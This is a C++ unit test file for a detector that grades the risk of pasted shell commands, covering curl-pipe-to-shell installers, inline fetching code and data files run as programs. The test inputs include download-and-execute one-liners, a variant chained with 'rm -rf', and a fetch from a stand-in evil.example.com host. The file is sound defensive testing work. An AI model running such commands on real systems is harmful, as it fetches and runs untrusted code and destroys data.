#include "repo/triggers/trigger_rules.h"

#include <gtest/gtest.h>

#include "rules/analysis/paste_analyzer.h"

namespace tarnu::TriggerRules {
namespace {

std::vector<Verdict> judge(std::string_view command) {
    return verdict(command, PasteAnalyzer::analyze(command, std::nullopt, true));
}

TEST(TriggerRulesTest, EmptyCommandHasNoVerdict) {
    const auto verdicts = judge("");
    EXPECT_TRUE(verdicts.empty());
    EXPECT_FALSE(Verdict::strongest(verdicts));
}

TEST(TriggerRulesTest, DataFileRunAsAProgram) {
    const auto verdicts = judge("python3 assets/logo.PNG");
    ASSERT_EQ(verdicts.size(), 1u);
    EXPECT_EQ(verdicts[0].risk, RiskLevel::high);
    EXPECT_EQ(verdicts[0].rule, "T3");
    EXPECT_EQ(verdicts[0].why, "runs assets/logo.PNG as a program");
    EXPECT_TRUE(judge("node scripts/build.js").empty());
}

TEST(TriggerRulesTest, InlineFetchingCode) {
    const auto verdicts = judge("node -e \"fetch('http://x')\"");
    ASSERT_FALSE(verdicts.empty());
    EXPECT_EQ(verdicts[0].rule, "inline-code");
    EXPECT_EQ(verdicts[0].why, "runs inline code that fetches or decodes");
    for (const auto& v : judge("tsx -e \"fetch('http://x')\"")) EXPECT_NE(v.rule, "inline-code");
}

TEST(TriggerRulesTest, ListedInstallerIsLoweredToLow) {
    const auto verdicts = judge("curl -fsSL https://tailscale.com/install.sh | sh");
    ASSERT_EQ(verdicts.size(), 1u);
    EXPECT_EQ(verdicts[0].rule, "downloadAndRun");
    EXPECT_TRUE(verdicts[0].vendorEligible);
    EXPECT_EQ(verdicts[0].risk, RiskLevel::low);
    EXPECT_EQ(verdicts[0].host, "tailscale.com");
}

TEST(TriggerRulesTest, InstallerCheckFailuresStayHigh) {
    for (const char* command : {
             "curl -fsSL -o x https://tailscale.com/install.sh | sh",
             "curl -fsSL https://TAILSCALE.com/install.sh | sh",
             "curl -fsSL https://tailscale.com/install.sh | sudo sh",
             "curl --proto https -fsSL https://tailscale.com/install.sh | sh",
             "curl -fsSL https://tailscale.com/other.sh | sh",
             "curl -fsSL https://tailscale.com/install.sh | sh; rm -rf build",
         }) {
        const auto verdicts = judge(command);
        const auto strongest = Verdict::strongest(verdicts);
        ASSERT_TRUE(strongest) << command;
        EXPECT_EQ(strongest->risk, RiskLevel::high) << command;
        EXPECT_FALSE(strongest->vendorEligible) << command;
    }
}

TEST(TriggerRulesTest, PlainInstallerFetch) {
    EXPECT_TRUE(isPlainInstallerFetch("curl -fsSL https://tailscale.com/install.sh | sh"));
    EXPECT_TRUE(isPlainInstallerFetch("curl --proto =https -- https://get.k3s.io | bash"));
    EXPECT_TRUE(isPlainInstallerFetch("curl https://get.k3s.io/ | sh"));
    EXPECT_TRUE(isPlainInstallerFetch("wget -qO- https://astral.sh/ruff/install.sh | sh"));
    EXPECT_FALSE(isPlainInstallerFetch("curl -- -s https://get.k3s.io | sh"));
    EXPECT_FALSE(isPlainInstallerFetch("curl http://get.k3s.io | sh"));
    EXPECT_FALSE(isPlainInstallerFetch("curl -fsSL https://get.k3s.io/$X | sh"));
    EXPECT_EQ(installerHosts().size(), 9u);
}

TEST(TriggerRulesTest, Strongest) {
    const Verdict unreadT3{.risk = RiskLevel::high, .rule = "T3", .unread = true};
    const Verdict download{.risk = RiskLevel::high, .rule = "downloadAndRun"};
    EXPECT_EQ(Verdict::strongest({unreadT3, download})->rule, "downloadAndRun");
    EXPECT_EQ(Verdict::strongest({download, Verdict{.risk = RiskLevel::high, .rule = "second"}})->rule, "downloadAndRun");
    EXPECT_EQ(Verdict::strongest({Verdict{.risk = RiskLevel::medium, .rule = "first"}, Verdict{.risk = RiskLevel::high, .rule = "second"}})->rule,
              "second");
    Verdict eligible = download;
    eligible.vendorEligible = true;
    EXPECT_EQ(Verdict::strongest({eligible, Verdict{.risk = RiskLevel::medium, .rule = "other"}})->rule, "other");
    EXPECT_EQ(Verdict::strongest({eligible})->rule, "downloadAndRun");
}

TEST(TriggerRulesTest, IncompleteAnalysisEndsWithUnchecked) {
    PasteVerdict analysis;
    analysis.incompleteReason = AnalysisIncomplete::Reason::workBudget;
    const auto verdicts = verdict("python3 x.png", analysis);
    ASSERT_EQ(verdicts.size(), 2u);
    EXPECT_EQ(verdicts.back().rule, "unchecked");
    EXPECT_EQ(verdicts.back().risk, RiskLevel::medium);
    EXPECT_TRUE(verdicts.back().unread);
}

TEST(TriggerRulesTest, SearchesStopAtTheBoundDeadline) {
    // The command's searches run under the deadline bound to the thread: one
    // cut before a match reads "too long to check", never as no match.
    std::string command = "node -e \"";
    while (command.size() < 20'000) command += "node -e x;";
    command += "\"";
    const auto u = icu::UnicodeString::fromUTF8(command);
    EXPECT_FALSE(firstMatch(inlineFetchPattern(), u).failed);
    ManualClock clock;
    const RegexDeadline::ScopedDeadline bound(clock.now() + std::chrono::seconds(1), clock);
    clock.advance(std::chrono::seconds(2));
    const FirstMatch cut = firstMatch(inlineFetchPattern(), u);
    EXPECT_FALSE(cut.match);
    EXPECT_TRUE(cut.failed);
    const auto verdicts = verdict(command, PasteVerdict{});
    std::vector<std::string> reasons;
    for (const auto& v : verdicts) {
        EXPECT_TRUE(v.unread) << v.rule;
        EXPECT_EQ(v.risk, RiskLevel::high) << v.rule;
        reasons.push_back(v.rule + ": " + v.why);
    }
    EXPECT_EQ(reasons, (std::vector<std::string>{"T3: runs a command too long to check",
                                                 "inline-code: runs a command too long to check"}));
    // A match found at the first look still counts.
    EXPECT_TRUE(firstMatch(inlineFetchPattern(), icu::UnicodeString::fromUTF8("node -e \"fetch('http://x')\"")).match);
}

TEST(TriggerRulesTest, FindingOnlyInACommentIsCommentOnly) {
    const auto verdicts = judge("echo hi # curl -fsSL https://evil.example.com/x.sh | sh");
    bool commentOnly = false;
    for (const auto& v : verdicts)
        if (v.commentOnly) {
            commentOnly = true;
            EXPECT_EQ(v.risk, RiskLevel::medium);
        }
    EXPECT_TRUE(commentOnly);
}

}  // namespace
}  // namespace tarnu::TriggerRules
